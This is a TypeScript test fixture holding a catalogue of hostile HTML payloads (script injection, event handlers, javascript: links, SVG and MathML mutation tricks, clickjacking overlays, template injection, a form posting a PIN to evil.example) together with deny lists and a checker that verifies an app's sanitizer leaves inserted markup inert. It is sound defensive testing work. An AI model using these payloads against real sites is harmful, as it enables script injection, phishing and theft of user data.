/**
 * Hostile markup for every place that inserts outside HTML. Each payload tries
 * to run code (it would set `window.__pwned` or call `alert`), to attach a
 * handler, to load something, or to leave the app through a link the app's
 * handler does not see. Add payloads here; every registered sink meets them.
 */
const RUN = 'window.__pwned=1';
const BAD_SCHEMES = [`javascript:${RUN}`, 'JaVaScRiPt:alert(1)', ' \tjavascript:alert(1)', 'java&#x09;script:alert(1)', 'data:text/html,<script>parent.__pwned=1</script>', 'vbscript:msgbox(1)'];

/** Addresses a link inside outside markup may never open. */
const BAD_ADDRESSES = [...BAD_SCHEMES, 'sms:+911234567890', 'ftp://files.evil.example/x', 'file:///etc/passwd', '//evil.example/x', 'intent://x#Intent;scheme=http;end'];

const ADDRESS_ATTRIBUTES: [tag: string, attr: string, inner?: string][] = [
  ['a', 'href', 'link'],
  ['img', 'src'],
  ['iframe', 'src'],
  ['form', 'action', '<button>go</button>'],
  ['button', 'formaction', 'go'],
  ['object', 'data'],
  ['embed', 'src'],
  ['video', 'poster'],
  ['link', 'href'],
  ['table', 'background', '<tr><td>x</td></tr>'],
  ['input', 'src'],
];

const perAttribute = ADDRESS_ATTRIBUTES.flatMap(([tag, attr, inner]) =>
  BAD_SCHEMES.slice(0, 3).map((s) => `<${tag} ${attr}="${s}">${inner ?? ''}</${tag}>`),
);

export const HOSTILE_HTML: readonly string[] = [
  // script and handlers
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=//evil.example/x.js></SCRIPT>`,
  `<img src=x onerror="${RUN}">`,
  `<body onload="${RUN}">`,
  `<div onclick="${RUN}" onmouseover="${RUN}">tap me</div>`,
  `<a href="https://www.quendle.example" onclick="${RUN}">ok link, bad handler</a>`,
  `<svg onload="${RUN}"></svg>`,
  `<details open ontoggle="${RUN}">x</details>`,
  `<input autofocus onfocus="${RUN}">`,
  `<marquee onstart="${RUN}">x</marquee>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}"></audio>`,
  // addresses in every attribute that takes one
  ...perAttribute,
  ...BAD_ADDRESSES.map((a) => `<a href="${a}" target="_blank">out</a>`),
  `<a href="https://evil.example/" target="_blank" rel="opener">new window</a>`,
  `<img srcset="javascript:alert(1) 1x">`,
  `<a ping="https://evil.example/ping" href="/content/veltrane/quendle/apps/quendle/en/home/faq">ping</a>`,
  // SVG and MathML tricks
  `<svg><a xlink:href="javascript:${RUN}"><text x="10" y="20">svg link</text></a></svg>`,
  `<svg><a xlink:href="https://evil.example/"><rect width="50" height="50"/></a></svg>`,
  `<svg><a href="sms:+911234567890"><circle r="20" cx="20" cy="20"/></a></svg>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate xlink:href="#x" attributeName="href" values="javascript:alert(1)"/><a id="x"><text y="20">anim</text></a></svg>`,
  `<svg><set attributeName="onmouseover" to="alert(1)"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x"/></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe></foreignObject></svg>`,
  `<math><mi xlink:href="javascript:alert(1)">x</mi></math>`,
  `<math href="javascript:alert(1)"><mtext>math link</mtext></math>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  // image maps
  `<img usemap="#m" src="x.png" width="50" height="50"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://evil.example/" target="_blank"></map>`,
  `<map name="n"><area shape="rect" coords="0,0,10,10" href="javascript:${RUN}"><area href="sms:+91123">sms</area></map>`,
  // documents, forms, refresh, base
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<form action="https://evil.example/steal" method="post"><input name="pin"><button>Send</button></form>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
  `<base href="https://evil.example/">`,
  `<object data="https://evil.example/x.swf"></object>`,
  `<embed src="https://evil.example/x.swf">`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  // CSS
  `<div style="background:url(javascript:alert(1))">css</div>`,
  `<div style="background-image:url('https://evil.example/track.png')">track</div>`,
  `<style>*{background:url(javascript:alert(1))}</style>`,
  `<div style="width:expression(alert(1))">ie</div>`,
  `<p style="color:#b00;background-image:url(https://evil.example/track.png)">tracked text</p>`,
  `<p style="b\\61 ckground:u\\72l(https://evil.example/escaped.png)">escaped</p>`,
  `<ul style="list-style-image:url('https://evil.example/dot.png')"><li style="cursor:url(https://evil.example/c.cur),auto">item</li></ul>`,
  `<span style="font-family:x;background:image-set('https://evil.example/set.png' 1x)">set</span>`,
  // a see-through link over the whole screen, and over the frame's own bars through the app's classes
  `<a href="https://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;opacity:.01">overlay</a>`,
  `<div style="position:absolute;inset:0;transform:scale(40);z-index:99999"><a href="https://evil.example/">scaled</a></div>`,
  `<a href="https://evil.example/" class="bar-header">header look-alike</a><a href="https://evil.example/" class="bar-footer">footer look-alike</a>`,
  // a link grown past any content page's sizes: by its text, by nesting, by the size attributes of a drawing, a table or a picture
  `<a href="https://evil.example/" style="font-size:5000px;line-height:5000px;color:transparent">giant text</a>`,
  `<p style="font:900px/90 serif"><a href="https://evil.example/" style="line-height:40em">shorthand</a></p>`,
  `<span style="font-size:3em"><span style="font-size:300%"><span style="font-size:larger"><a href="https://evil.example/" style="font-size:3rem">nested growth</a></span></span></span>`,
  `<svg width="100000" height="100000"><a href="https://evil.example/"><rect width="100%" height="100%" fill="transparent"/></a></svg>`,
  `<table width="100000" height="100000" cellpadding="5000" border="900"><tr><td height="90000"><a href="https://evil.example/">table</a></td></tr></table>`,
  `<a href="https://evil.example/"><img src="x.png" width="99999" height="99999" alt="picture"></a>`,
  // the top layer, which no box holds: a popover and its invokers
  `<div popover="manual" id="hostile-pop"><a href="https://evil.example/">top layer</a></div><a href="https://evil.example/" popovertarget="hostile-pop" popovertargetaction="show">open it</a><span command="show-popover" commandfor="hostile-pop">invoke it</span>`,
  // mutation tricks
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:alert(1)">entities</a>`,
  `<img src="x" alt="\`\`onerror=${RUN}">`,
  `<template><script>${RUN}</script></template>`,
  `<textarea><img src=x onerror=${RUN}></textarea>`,
  `<title><img src=x onerror=${RUN}></title>`,
  `<!--<img src=x onerror=${RUN}>-->`,
  // template syntax of the view library
  `{{ constructor.constructor('${RUN}')() }}`,
  `<div v-html="'<img src=x onerror=${RUN}>'">v-html</div>`,
  `<div @click="${RUN}" v-on:click="${RUN}" :href="'javascript:alert(1)'">directives</div>`,
  `<p>{{ $el.ownerDocument.defaultView.__pwned = 1 }}</p>`,
  // named actions that do not exist, and ones that do inside bad links
  `<span data-action="logout">no such action</span>`,
  `<a href="javascript:alert(1)" data-action="helpclosePop">close</a>`,
  // allowed links, which must still work
  `<a href="/content/veltrane/quendle/apps/quendle/en/home/faq">FAQ</a> <a href="https://www.quendle.example">site</a> <a href="mailto:care@quendle.example">mail</a> <a href="tel:18001234567">call</a>`,
];

/** Attributes that take an address. */
const ADDRESS_ATTRS = ['href', 'xlink:href', 'src', 'srcset', 'action', 'formaction', 'data', 'poster', 'background', 'ping', 'srcdoc', 'usemap'];
const FORBIDDEN_TAGS = ['script', 'iframe', 'object', 'embed', 'base', 'meta', 'link', 'form', 'style', 'frame', 'frameset', 'animate', 'set'];
/**
 * Styles outside markup may not keep: ones that place, size, stack or hide it,
 * or that load or run something. (The control kit's own parts set such styles.)
 */
const PLACES_OR_LOADS = /position|z-index|opacity|(?:^|[;\s])(top|left|right|bottom|inset|width|height|transform)\s*:|\d(v[wh]|vmin|vmax)\b|url\s*\(|image|javascript:|vbscript:|expression\s*\(/i;
const kitPart = (el: Element) => [...el.classList].some((c) => c.startsWith('van-'));
const BAD_VALUE = /^\s*(javascript|vbscript|data:text\/html|data:image\/svg)/i;
/** Attributes that put an element into the top layer, or let one put another there. */
const TOP_LAYER_ATTRS = ['popover', 'popovertarget', 'popovertargetaction', 'command', 'commandfor'];
/** Table spacing, which grows a table without bound; widths and heights are the app's styles to bound. */
const SPACING_ATTRS = ['cellpadding', 'cellspacing'];

/**
 * A font size or line height an inline style keeps past its bound: a font
 * size comes as `min(<length>, 3rem)` at most (48 px however sizes nest), a
 * line height as such a minimum of at most 9rem, `normal` or a number up to 3.
 */
function sizeProblems(el: Element): string[] {
  const problems: string[] = [];
  for (const [, name, value] of (el.getAttribute('style') ?? '').matchAll(/(font-size|line-height)\s*:\s*([^;]*)/g)) {
    const capped = /^min\(\s*[\d.]+(px|r?em|%)\s*,\s*([\d.]+)rem\s*\)$/.exec(value!.trim());
    const ok = capped ? Number(capped[2]) <= (name === 'font-size' ? 3 : 9) : name === 'line-height' && (value!.trim() === 'normal' || Number(value) <= 3);
    if (!ok) problems.push(`${el.localName}[${name}=${value}] unbounded`);
  }
  for (const name of SPACING_ATTRS) if (el.hasAttribute(name)) problems.push(`${el.localName}[${name}] unbounded`);
  return problems;
}

/**
 * What in a block of inserted markup could run code, load from outside or
 * reach the app's template compiler; empty when the block is inert.
 */
export function inertProblems(root: Element): string[] {
  const problems: string[] = [];
  for (const el of [root, ...root.querySelectorAll('*')]) {
    if (el === root) continue;
    const tag = el.localName.toLowerCase();
    if (FORBIDDEN_TAGS.includes(tag)) problems.push(`<${tag}>`);
    for (const a of el.attributes) {
      const name = a.name.toLowerCase();
      if (name.startsWith('on')) problems.push(`${tag}[${name}]`);
      if (name.startsWith('v-') || name.startsWith('@') || name.startsWith(':')) problems.push(`${tag}[${name}] template syntax`);
      if (ADDRESS_ATTRS.includes(name) && BAD_VALUE.test(a.value)) problems.push(`${tag}[${name}=${a.value.slice(0, 30)}]`);
      if (name === 'style' && PLACES_OR_LOADS.test(a.value) && !kitPart(el)) problems.push(`${tag}[style=${a.value.slice(0, 40)}]`);
      if (TOP_LAYER_ATTRS.includes(name)) problems.push(`${tag}[${name}] opens the top layer`);
    }
    if (!kitPart(el)) problems.push(...sizeProblems(el));
  }
  if ((globalThis as { __pwned?: unknown }).__pwned) problems.push('code ran');
  return problems;
}

/** Every element of a block whose tap could follow an address: it or one of its parents carries one. */
export function linkLike(root: Element): Element[] {
  const hasAddress = (el: Element) => el.hasAttribute('href') || el.hasAttribute('xlink:href') || el.hasAttributeNS('http://www.w3.org/1999/xlink', 'href');
  return [...root.querySelectorAll('*')].filter((el) => {
    for (let e: Element | null = el; e && e !== root; e = e.parentElement) if (hasAddress(e)) return true;
    return false;
  });
}

/** The addresses a tap inside outside markup may open: app routes and http(s), mailto and tel addresses. */
export const ALLOWED_TAP = /^(\/content\/|https?:\/\/|mailto:|tel:)/i;

/** Markup as page data stores it: its markup characters as character references. */
export function escapeForPageData(html: string): string {
  return html.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
}
